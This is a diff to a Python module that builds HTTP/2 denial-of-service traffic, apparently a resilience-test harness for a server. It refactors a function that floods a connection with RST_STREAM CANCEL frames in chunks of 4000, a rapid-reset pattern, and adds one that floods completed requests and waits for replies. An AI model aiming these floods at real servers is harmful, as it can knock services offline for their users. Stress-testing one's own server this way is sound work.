@@ -270,15 +270,34 @@ def send_settings_frames(conn, frames):
     return Attack([conn], sent, whole)
 
 
-def reset_streams(conn, ids, chunk=4000):
-    """RST_STREAM CANCEL for each of `ids`, in that order."""
+def end_streams(conn, ids, one, chunk=4000):
+    """Writes the frames one(stream) for each of `ids`, in that order, and
+    waits until the server has acted on them (or closed)."""
     def chunks():
         for at in range(0, len(ids), chunk):
-            yield b"".join(h.frame(h.RST_STREAM, 0, s, struct.pack(">I", h.CANCEL))
-                           for s in ids[at:at + chunk])
+            yield b"".join(one(s) for s in ids[at:at + chunk])
     sent, _ = flood(conn, chunks(), 600)
     finish(conn)
     return Attack([conn], sent, len(ids), "streams")
+
+
+def reset_streams(conn, ids):
+    """RST_STREAM CANCEL for each of `ids`, in that order."""
+    return end_streams(conn, ids, lambda s: h.frame(h.RST_STREAM, 0, s, struct.pack(">I", h.CANCEL)))
+
+
+def complete_requests(conn, ids):
+    """The request message, ending the stream, for each of `ids` in order:
+    each call is answered and leaves the server's books."""
+    body = h.hello_request(b"x")
+    attack = end_streams(conn, ids, lambda s: h.frame(h.DATA, h.END_STREAM, s, body))
+    # The replies outgrow the connection window: the last come as we credit it.
+    answered = lambda: len(conn.ended) + conn.resets[h.REFUSED_STREAM] >= len(ids)
+    try:
+        conn.wait(lambda: answered() or conn.goaway is not None, 120)
+    except h.Closed:
+        pass
+    return attack
 
 
 def bomb_entry_and_refs():
